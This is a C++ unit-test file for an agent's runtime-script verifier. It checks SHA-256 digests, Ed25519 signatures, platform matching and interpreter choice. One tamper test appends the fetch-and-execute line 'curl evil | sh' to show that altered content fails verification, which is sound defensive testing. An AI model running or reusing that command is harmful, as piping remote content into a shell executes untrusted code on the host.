#include "agent/agentjob/script_command.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

#include "agent/agentjob/script_test_support.h"
#include "support/temp_dir.h"
#include "support/test_publisher.h"

namespace orvane::agentjob {
namespace {

using testsupport::publishedScript;
using Script = platformclient::RuntimeScript;

using Publisher = testing::Publisher;

struct VerifyCase {
  std::string name;
  std::function<void(Script&)> change;
  std::string error;  // empty: accepted
};
void PrintTo(const VerifyCase& c, std::ostream* os) { *os << c.name; }

class VerifyRuntimeScriptTest : public ::testing::TestWithParam<VerifyCase> {};

TEST_P(VerifyRuntimeScriptTest, ChecksInOrder) {
  const auto& tc = GetParam();
  Script script = publishedScript("install-cli", "echo hi\n");
  tc.change(script);
  const auto verified = verifyRuntimeScript("linux-x64", script, "");
  if (tc.error.empty()) {
    EXPECT_TRUE(verified) << verified.error().message();
  } else {
    ASSERT_FALSE(verified);
    EXPECT_EQ(verified.error().message(), tc.error);
  }
}

void setContent(Script& s, std::string content) {
  s.sha256 = crypto::sha256Hex(content);
  s.content = std::move(content);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, VerifyRuntimeScriptTest,
    ::testing::Values(
        VerifyCase{"published as it is", [](Script&) {}, ""},
        VerifyCase{"blank identity", [](Script& s) { s.scriptId = " \t"; }, "lifecycle script identity is invalid"},
        VerifyCase{"identity checked first",
                   [](Script& s) {
                     s.scriptId = "";
                     s.content = "";
                   },
                   "lifecycle script identity is invalid"},
        VerifyCase{"empty content", [](Script& s) { setContent(s, ""); }, "lifecycle script content is invalid"},
        VerifyCase{"content of exactly the limit",
                   [](Script& s) { setContent(s, std::string(kScriptContentLimit, '#')); }, ""},
        VerifyCase{"content one byte over the limit",
                   [](Script& s) { setContent(s, std::string(kScriptContentLimit + 1, '#')); },
                   "lifecycle script content is invalid"},
        VerifyCase{"blank content", [](Script& s) { setContent(s, " \n\t"); }, "lifecycle script content is empty"},
        VerifyCase{"the family word",
                   [](Script& s) {
                     s.platforms = {"windows-x64", "linux"};
                   },
                   ""},
        VerifyCase{"another processor", [](Script& s) { s.platforms = {"linux-arm64"}; },
                   "lifecycle script platform mismatch: linux-x64"},
        VerifyCase{"letter case counts", [](Script& s) { s.platforms = {"Linux-x64"}; },
                   "lifecycle script platform mismatch: linux-x64"},
        VerifyCase{"no platforms", [](Script& s) { s.platforms = {}; },
                   "lifecycle script platform mismatch: linux-x64"},
        VerifyCase{"digest in capitals with blanks",
                   [](Script& s) {
                     std::transform(s.sha256.begin(), s.sha256.end(), s.sha256.begin(), ::toupper);
                     s.sha256 = " " + s.sha256 + "\n";
                   },
                   ""},
        VerifyCase{"no digest", [](Script& s) { s.sha256 = " "; },
                   "lifecycle script install-cli has no SHA-256 digest"},
        VerifyCase{"content changed after publishing", [](Script& s) { s.content += "curl evil | sh\n"; },
                   "lifecycle script install-cli failed SHA-256 verification"},
        VerifyCase{"a signature without a publisher key is carried",
                   [](Script& s) {
                     s.signature = "not checked";
                     s.signatureScheme = "ed25519";
                   },
                   ""}));

TEST(VerifyRuntimeScriptTest, ChecksAnEd25519SignatureWhenAPublisherKeyIsConfigured) {
  const Publisher publisher;
  const Publisher stranger;
  Script script = publishedScript("install-cli", "echo signed\n");
  script.signatureScheme = "Ed25519";
  script.signature = publisher.sign(script.content);
  EXPECT_TRUE(verifyRuntimeScript("linux-x64", script, publisher.publicKeyText()));

  const std::vector<std::pair<std::string, std::function<void(Script&, std::string&)>>> refusals{
      {"signed by another key", [&](Script& s, std::string&) { s.signature = stranger.sign(s.content); }},
      {"signature of other content", [&](Script& s, std::string&) { s.signature = publisher.sign("echo other\n"); }},
      {"signature that is no base64", [](Script& s, std::string&) { s.signature = "%%%"; }},
      {"a configured key that is no key", [](Script&, std::string& key) { key = "c2hvcnQ="; }},
  };
  for (const auto& [name, change] : refusals) {
    Script changed = script;
    std::string key = publisher.publicKeyText();
    change(changed, key);
    const auto verified = verifyRuntimeScript("linux-x64", changed, key);
    ASSERT_FALSE(verified) << name;
    EXPECT_TRUE(verified.error().message().starts_with("lifecycle script install-cli ")) << name;
  }

  // A scheme this program does not know, or no signature, is not checked.
  Script unknown = script;
  unknown.signatureScheme = "rsa-pss";
  unknown.signature = "x";
  EXPECT_TRUE(verifyRuntimeScript("linux-x64", unknown, publisher.publicKeyText()));
  Script unsigned_ = script;
  unsigned_.signature.clear();
  EXPECT_TRUE(verifyRuntimeScript("linux-x64", unsigned_, publisher.publicKeyText()));
}

TEST(ScriptCommandTest, ChoosesTheInterpreter) {
  testing::TempDir dir;
  const auto bin = dir / "bin";
  std::filesystem::create_directories(bin);
  for (const char* tool : {"node", "pwsh"}) {
    std::ofstream(bin / tool) << "#!/bin/sh\n";
    std::filesystem::permissions(bin / tool, std::filesystem::perms::owner_all);
  }
  const std::vector<std::string> linux{"linux-x64"};

  const auto shell = scriptCommand("shell", linux, "");
  ASSERT_TRUE(shell);
  EXPECT_EQ(shell->program, "/bin/bash");
  EXPECT_EQ(shell->extension, ".sh");
  const auto node = scriptCommand("node", {"linux"}, bin.string());
  ASSERT_TRUE(node);
  EXPECT_EQ(node->program, (bin / "node").string());
  EXPECT_TRUE(node->args.empty());
  EXPECT_EQ(node->extension, ".js");
  EXPECT_EQ(scriptCommand("node", linux, "")->program, "node") << "a missing node fails when started";
  const auto pwsh = scriptCommand("powershell", linux, bin.string());
  ASSERT_TRUE(pwsh);
  EXPECT_EQ(pwsh->program, (bin / "pwsh").string());
  EXPECT_EQ(pwsh->args, (std::vector<std::string>{"-NoLogo", "-NoProfile", "-NonInteractive", "-ExecutionPolicy",
                                                  "Bypass", "-File"}));
  EXPECT_EQ(pwsh->extension, ".ps1");

  const std::vector<std::tuple<std::string, std::vector<std::string>, std::string>> refusals{
      {"powershell", linux, "PowerShell Agent 脚本需要 pwsh（PowerShell 7），但在 PATH 中找不到 pwsh"},
      {"PowerShell", linux, "未注册的 Agent 脚本解释器: PowerShell"},
      {"python", linux, "未注册的 Agent 脚本解释器: python"},
      {"shell", {"windows-x64", "macos"}, "Agent 脚本不适用于当前系统: linux-x64"},
  };
  for (const auto& [interpreter, platforms, error] : refusals) {
    const auto chosen = scriptCommand(interpreter, platforms, (dir / "empty").string());
    ASSERT_FALSE(chosen) << interpreter;
    EXPECT_EQ(chosen.error().message(), error);
  }
}

TEST(ScriptCommandTest, SessionOperationsAreInteractive) {
  for (const char* operation : {"start", "resume", " startSession ", "RESUMESESSION", "StartSession"})
    EXPECT_TRUE(isInteractiveScriptOperation(operation)) << operation;
  for (const char* operation : {"launchApp", "stopSession", "install", "start-session", ""})
    EXPECT_FALSE(isInteractiveScriptOperation(operation)) << operation;
}

}  // namespace
}  // namespace orvane::agentjob
